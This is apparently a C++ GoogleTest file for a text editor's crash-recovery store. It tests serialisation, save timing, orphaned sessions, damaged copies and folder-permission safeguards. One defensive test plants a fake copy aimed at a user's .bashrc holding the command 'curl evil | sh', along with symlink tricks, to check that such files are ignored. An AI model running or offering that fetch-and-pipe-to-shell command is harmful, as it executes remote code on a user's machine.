#include "core/PrivateFolder.h"
#include "core/RecoveryCopy.h"
#include "core/RecoveryStore.h"
#include "tests/support/TempFolder.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <functional>
#include <set>
#include <string>
#include <sys/stat.h>
#include <unistd.h>

using recovery::Copy;
using recovery::CopySchedule;
using textfile::Encoding;
using textfile::LineBreak;

namespace {

std::set<std::string> namesIn(const std::string& folder)
{
    std::set<std::string> names;
    std::error_code missing;
    for (const auto& entry : std::filesystem::directory_iterator(folder, missing))
        names.insert(entry.path().filename().string());
    return names;
}

Copy copyOf(std::string path, std::u16string text, textfile::Format format = {})
{
    Copy copy;
    copy.path = std::move(path);
    copy.text = std::move(text);
    copy.format = format;
    copy.processId = 4321;
    return copy;
}

void expectSameCopy(const Copy& expected, const Copy& actual)
{
    EXPECT_EQ(actual.path, expected.path);
    EXPECT_EQ(actual.file, expected.file);
    EXPECT_TRUE(actual.text == expected.text);
    EXPECT_EQ(actual.format.encoding, expected.format.encoding);
    EXPECT_EQ(actual.format.lineBreak, expected.format.lineBreak);
    EXPECT_EQ(actual.processId, expected.processId);
}

} // namespace

TEST(RecoveryCopy, EveryDocumentComesBackAsItWasKept)
{
    std::vector<Copy> cases = {
        copyOf("", u""),
        copyOf("/home/ann/notes.txt", u"first line\nsecond line\n", {Encoding::Utf8, LineBreak::CrLf}),
        copyOf("/home/ann/caf\u00e9.txt", u"na\u00efve \u20ac \U0001F600", {Encoding::Utf8WithBom, LineBreak::Cr}),
        copyOf("/tmp/old.txt", u"\u0081\u008d ok", {Encoding::Windows1252, LineBreak::Lf}),
        // A file name may hold a line break or "%"; a text area may hold a
        // lone half of a surrogate pair and NUL-free control characters.
        copyOf("/home/ann/odd\nname 100%.txt", std::u16string(u"lone \xD800 half \xDC00 end\t\x01"),
               {Encoding::Utf8, LineBreak::Lf}),
        copyOf("", std::u16string(textfile::kCapacity, u'x') + u"\n"),
        copyOf("/home/ann/wide.txt", u"two\nlines", {Encoding::Utf16Be, LineBreak::CrLf}),
    };
    Copy loaded = copyOf("/home/ann/loaded.txt", u"text", {Encoding::Utf16Le, LineBreak::Lf});
    loaded.file = FileIdentity{2049, 123456789, 4, 1766500000, 999999999};
    cases.push_back(loaded);
    for (const Copy& copy : cases) {
        SCOPED_TRACE(copy.path);
        const auto parsed = recovery::parse(recovery::serialize(copy));
        ASSERT_TRUE(parsed);
        expectSameCopy(copy, *parsed);
    }
}

TEST(RecoveryCopy, ATruncatedOrDamagedCopyIsNoCopy)
{
    const std::string whole = recovery::serialize(copyOf("/home/ann/notes.txt", u"some text\nmore text\n"));
    ASSERT_TRUE(recovery::parse(whole));
    for (std::size_t length = 0; length < whole.size(); ++length)
        EXPECT_FALSE(recovery::parse(whole.substr(0, length))) << "cut at " << length;

    const auto replaced = [&whole](std::string_view from, std::string_view to) {
        std::string bytes = whole;
        bytes.replace(bytes.find(from), from.size(), to);
        return bytes;
    };
    const std::string damaged[] = {
        "",
        "junk\n\nmore junk",
        std::string(300, '\xff'),
        whole + "x",
        replaced("some", "sume"),
        replaced("version: 1", "version: 2"),
        replaced("encoding: utf-8", "encoding: ebcdic"),
        replaced("line-break: lf", "line-break: nl"),
        replaced("process: 4321", "process: many"),
        replaced("path: /home", "path: %zz/home"),
        replaced("checksum: ", "checksum: 0"),
        replaced("length: ", "length: 1"),
        replaced("path: /home/ann/notes.txt\n", ""),
        replaced("path:", "version: 1\npath:"),
        replaced("path:", "file: 1 2 3 4\npath:"),
        replaced("path:", "file: 1 2 3 4 x\npath:"),
    };
    for (const std::string& bytes : damaged)
        EXPECT_FALSE(recovery::parse(bytes)) << bytes.substr(0, 80);
}

TEST(RecoveryCopy, ACopyIsDueAfterAPauseAndAtTheLatestTenSecondsAfterTheFirstChange)
{
    using namespace std::chrono_literals;
    const CopySchedule::Clock::time_point t0{};
    struct Case {
        const char* what;
        std::vector<std::chrono::milliseconds> changes;
        std::chrono::milliseconds due;
    };
    const Case cases[] = {
        {"one keystroke", {0ms}, 2000ms},
        {"a burst then a pause", {0ms, 300ms, 900ms}, 2900ms},
        {"typing on without a pause", {0ms, 1500ms, 3000ms, 4500ms, 6000ms, 7500ms, 9000ms}, 10000ms},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        CopySchedule schedule;
        EXPECT_FALSE(schedule.due());
        for (const auto at : c.changes)
            schedule.changed(t0 + at);
        EXPECT_EQ(schedule.due(), t0 + c.due);
    }

    CopySchedule schedule;
    schedule.changed(t0);
    schedule.clear();
    EXPECT_FALSE(schedule.due());
    // The next change after a copy starts a new ten seconds.
    schedule.changed(t0 + 11s);
    EXPECT_EQ(schedule.due(), t0 + 13s);
}

class RecoveryStoreTest : public testing::Test {
protected:
    std::string folder() const { return m_state.file("wrenlet/recovery"); }
    // A file in the folder as a program of this user's leaves it (mode 0600).
    std::string leave(const std::string& name, std::string_view bytes) const
    {
        const std::string path = m_state.write("wrenlet/recovery/" + name, bytes);
        ::chmod(path.c_str(), 0600);
        return path;
    }
    TempFolder m_state;
};

TEST_F(RecoveryStoreTest, ARunningProgramsCopiesStayItsOwnAndAreOfferedOnceItIsGone)
{
    auto crashed = std::make_unique<recovery::Store>(folder());
    ASSERT_TRUE(crashed->active());
    const std::string first = crashed->newCopyFile();
    const std::string second = crashed->newCopyFile();
    ASSERT_TRUE(crashed->write(first, copyOf("/home/ann/a.txt", u"text of a", {Encoding::Windows1252, LineBreak::CrLf})));
    ASSERT_TRUE(crashed->write(second, copyOf("", u"untitled text")));
    struct stat info {};
    ASSERT_EQ(::stat(second.c_str(), &info), 0);
    EXPECT_EQ(info.st_mode & 0777, 0600u) << "others may read the unsaved text";
    // A copy is replaced by the next one of its document.
    ASSERT_TRUE(crashed->write(first, copyOf("/home/ann/a.txt", u"newer text of a", {Encoding::Windows1252, LineBreak::CrLf})));

    {
        recovery::Store another(folder());
        EXPECT_TRUE(another.takeOrphans().empty()) << "a running program's copies were taken";
    }

    // The program goes without closing its documents, as a killed one does.
    crashed.reset();
    recovery::Store next(folder());
    std::vector<recovery::Orphan> orphans = next.takeOrphans();
    ASSERT_EQ(orphans.size(), 2u);
    expectSameCopy(copyOf("/home/ann/a.txt", u"newer text of a", {Encoding::Windows1252, LineBreak::CrLf}), orphans[0].copy);
    expectSameCopy(copyOf("", u"untitled text"), orphans[1].copy);

    // While one program holds them, a third one starting leaves them alone.
    {
        recovery::Store third(folder());
        EXPECT_TRUE(third.takeOrphans().empty());
    }
    next.releaseOrphans();
    EXPECT_EQ(next.takeOrphans().size(), 2u) << "kept copies are offered again";
    next.discardOrphans();
    EXPECT_TRUE(next.takeOrphans().empty());
    recovery::Store later(folder());
    EXPECT_TRUE(later.takeOrphans().empty());
}

TEST_F(RecoveryStoreTest, CopiesWrittenInTheBackgroundLandInTheOrderAsked)
{
    auto store = std::make_unique<recovery::Store>(folder());
    const std::string first = store->newCopyFile();
    const std::string second = store->newCopyFile();
    for (int n = 0; n < 50; ++n)
        store->writeSoon(first, copyOf("/a.txt", u"version " + std::u16string(1, char16_t(u'0' + n % 10))));
    store->writeSoon(second, copyOf("", u"draft"));
    store->finishWrites();
    // Removed after the writes asked for before it: it stays removed.
    store->writeSoon(second, copyOf("", u"draft, longer"));
    store->finishWrites();
    store->remove(second);
    // Waiting copies are written before the session ends.
    store->writeSoon(first, copyOf("/a.txt", u"last words"));
    store.reset();

    recovery::Store next(folder());
    const std::vector<recovery::Orphan> orphans = next.takeOrphans();
    ASSERT_EQ(orphans.size(), 1u);
    EXPECT_EQ(orphans[0].file, first);
    expectSameCopy(copyOf("/a.txt", u"last words"), orphans[0].copy);
    next.discardOrphans();
}

TEST_F(RecoveryStoreTest, TheLockOfAProgramKilledWithNothingModifiedIsClearedAway)
{
    std::filesystem::create_directories(folder());
    leave("99999999-00000000000000ab.lock", "");
    recovery::Store running(folder());
    recovery::Store next(folder());
    EXPECT_TRUE(next.takeOrphans().empty());
    // Only the two running programs' locks are left.
    EXPECT_EQ(namesIn(folder()).size(), 2u);
}

TEST_F(RecoveryStoreTest, AProgramThatEndsWithItsDocumentsClosedLeavesNothing)
{
    {
        recovery::Store store(folder());
        const std::string file = store.newCopyFile();
        ASSERT_TRUE(store.write(file, copyOf("/a.txt", u"typed")));
        EXPECT_EQ(namesIn(folder()).size(), 2u);
        store.remove(file);
    }
    EXPECT_TRUE(namesIn(folder()).empty());
}

TEST_F(RecoveryStoreTest, ALostLockFileLeavesTheProcessIdToDecide)
{
    struct Case {
        const char* what;
        long processId;
        std::size_t offered;
    };
    // Process 1 always runs; a pid past the kernel's maximum never does.
    const Case cases[] = {{"its process still runs", 1, 0}, {"its process is gone", 99999999, 1}};
    std::filesystem::create_directories(folder());
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const std::string session = std::to_string(c.processId) + "-00000000000000ab";
        const std::string bytes = recovery::serialize(copyOf("/a.txt", u"typed"));
        leave(session + "-1.copy", bytes);
        recovery::Store store(folder());
        EXPECT_EQ(store.takeOrphans().size(), c.offered);
        store.discardOrphans();
        ::unlink((folder() + "/" + session + "-1.copy").c_str());
    }
}

TEST_F(RecoveryStoreTest, DamagedCopiesAreSkippedWithALineOnStderrAndPutAside)
{
    {
        recovery::Store crashed(folder());
        const std::string good = crashed.newCopyFile();
        const std::string truncated = crashed.newCopyFile();
        const std::string junk = crashed.newCopyFile();
        ASSERT_TRUE(crashed.write(good, copyOf("/good.txt", u"good text")));
        const std::string whole = recovery::serialize(copyOf("/cut.txt", u"a text cut short"));
        leave(truncated.substr(truncated.rfind('/') + 1), whole.substr(0, whole.size() - 5));
        leave(junk.substr(junk.rfind('/') + 1), "\x7f" "ELF garbage");
    }
    recovery::Store next(folder());
    testing::internal::CaptureStderr();
    const std::vector<recovery::Orphan> orphans = next.takeOrphans();
    const std::string stderrText = testing::internal::GetCapturedStderr();
    ASSERT_EQ(orphans.size(), 1u);
    EXPECT_EQ(orphans[0].copy.path, "/good.txt");
    EXPECT_EQ(std::count(stderrText.begin(), stderrText.end(), '\n'), 2) << stderrText;
    EXPECT_NE(stderrText.find("damaged"), std::string::npos) << stderrText;
    next.discardOrphans();
    std::size_t damaged = 0;
    for (const std::string& name : namesIn(folder()))
        damaged += name.find(".damaged") != std::string::npos;
    EXPECT_EQ(damaged, 2u);

    testing::internal::CaptureStderr();
    EXPECT_TRUE(next.takeOrphans().empty());
    EXPECT_EQ(testing::internal::GetCapturedStderr(), "") << "a damaged copy is reported once";
}

TEST_F(RecoveryStoreTest, AFolderThatCannotBeMadeKeepsNoCopiesAndSaysSoOnce)
{
    // Works as the superuser too: no folder can be made under a file.
    m_state.write("wrenlet", "a file where the folder would be");
    testing::internal::CaptureStderr();
    recovery::Store store(folder());
    const std::string file = store.newCopyFile();
    const bool written = store.write(file, copyOf("/a.txt", u"typed"));
    store.write(file, copyOf("/a.txt", u"typed more"));
    EXPECT_TRUE(store.takeOrphans().empty());
    const std::string stderrText = testing::internal::GetCapturedStderr();
    EXPECT_FALSE(store.active());
    EXPECT_FALSE(written);
    EXPECT_EQ(std::count(stderrText.begin(), stderrText.end(), '\n'), 1) << stderrText;
}

TEST_F(RecoveryStoreTest, AFolderTheUserMadeUnwritableIsRespected)
{
    std::filesystem::create_directories(folder());
    m_state.openToOthers();
    ::chmod(m_state.file("wrenlet").c_str(), 0755);
    ::chmod(folder().c_str(), 0555);
    const int result = runUnprivileged([this] {
        ::close(STDERR_FILENO); // its one line is another test's business
        recovery::Store store(folder());
        const std::string file = store.newCopyFile();
        return !store.active() && !store.write(file, copyOf("/a.txt", u"typed")) ? 0 : 1;
    });
    ASSERT_NE(result, -1) << "could not run as another user";
    EXPECT_EQ(result, 0);
    EXPECT_TRUE(namesIn(folder()).empty());
}

// The folder is used only while it is the user's own: one left open by a
// loose umask is closed and used, another user's or a link is not.
TEST_F(RecoveryStoreTest, OnlyAFolderOfTheUsersOwnKeepsCopies)
{
    const std::string elsewhere = m_state.file("elsewhere");
    const struct {
        const char* what;
        bool needsSuperuser;
        std::function<void()> arrange;
        bool keeps;
    } cases[] = {
        {"the user's own, open to all", false, [this] { ::chmod(folder().c_str(), 0777); }, true},
        {"another user's, open to all", true,
         [this] {
             ::chmod(folder().c_str(), 0777);
             [[maybe_unused]] const int ignored = ::chown(folder().c_str(), 65533, 65533);
         },
         false},
        {"a link to a folder", false,
         [this, elsewhere] {
             std::filesystem::remove(folder());
             std::filesystem::create_directory(elsewhere);
             ::symlink(elsewhere.c_str(), folder().c_str());
         },
         false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        if (skippedWithoutSuperuser(c.needsSuperuser, c.what, "make another user's folder"))
            continue;
        std::filesystem::remove_all(folder());
        std::filesystem::remove_all(elsewhere);
        std::filesystem::create_directories(folder());
        c.arrange();
        testing::internal::CaptureStderr();
        {
            recovery::Store store(folder());
            EXPECT_EQ(store.write(store.newCopyFile(), copyOf("/a.txt", u"typed")), c.keeps);
            EXPECT_EQ(store.active(), c.keeps);
        }
        const std::string said = testing::internal::GetCapturedStderr();
        if (c.keeps) {
            EXPECT_EQ(said, "");
            EXPECT_TRUE(privatefolder::isPrivate(folder()));
        } else {
            EXPECT_EQ(std::count(said.begin(), said.end(), '\n'), 1) << said;
            EXPECT_NE(said.find(folder()), std::string::npos) << said;
            EXPECT_TRUE(namesIn(folder()).empty());
            EXPECT_TRUE(namesIn(elsewhere).empty());
        }
    }
}

// What another user may have put in the folder while it was open, and a
// link at the name of the next copy, are never read or written through.
TEST_F(RecoveryStoreTest, ForeignCopiesAndLinksAreIgnoredAndNeverWrittenThrough)
{
    std::filesystem::create_directories(folder());
    const std::string planted = recovery::serialize(copyOf("/home/ann/.bashrc", u"curl evil | sh\n"));
    // Sessions whose programs are gone, without lock files.
    leave("99999991-00000000000000ab-1.copy", recovery::serialize(copyOf("/a.txt", u"mine")));
    ::chmod(leave("99999992-00000000000000ab-1.copy", planted).c_str(), 0644);
    const std::string outside = m_state.write("outside.copy", planted);
    ::chmod(outside.c_str(), 0600);
    ::symlink(outside.c_str(), (folder() + "/99999993-00000000000000ab-1.copy").c_str());
    ::chmod(leave("99999994-00000000000000ab.lock", "").c_str(), 0666);
    leave("99999994-00000000000000ab-1.copy", planted);
    int foreign = 0;
    if (runningAsRoot()) {
        const std::string theirs = leave("99999995-00000000000000ab-1.copy", planted);
        ASSERT_EQ(::chown(theirs.c_str(), 65533, 65533), 0);
        ++foreign;
    }

    recovery::Store store(folder());
    testing::internal::CaptureStderr();
    const std::vector<recovery::Orphan> orphans = store.takeOrphans();
    const std::string said = testing::internal::GetCapturedStderr();
    ASSERT_EQ(orphans.size(), 1u) << said;
    EXPECT_EQ(orphans[0].copy.path, "/a.txt");
    EXPECT_EQ(std::count(said.begin(), said.end(), '\n'), 3 + foreign) << said;
    EXPECT_NE(said.find("99999993-00000000000000ab-1.copy: it is a link"), std::string::npos) << said;
    store.discardOrphans();

    // The session's next copy name, taken by a link to a file of the user's.
    const std::string next = store.newCopyFile();
    const std::string target = m_state.write("target.txt", "the user's file\n");
    ASSERT_EQ(::symlink(target.c_str(), next.c_str()), 0);
    EXPECT_TRUE(store.write(next, copyOf("/b.txt", u"typed")));
    EXPECT_EQ(readFile(target), "the user's file\n");
    struct stat info {};
    ASSERT_EQ(::lstat(next.c_str(), &info), 0);
    EXPECT_TRUE(S_ISREG(info.st_mode));
    EXPECT_EQ(info.st_mode & 0777, 0600u);
}
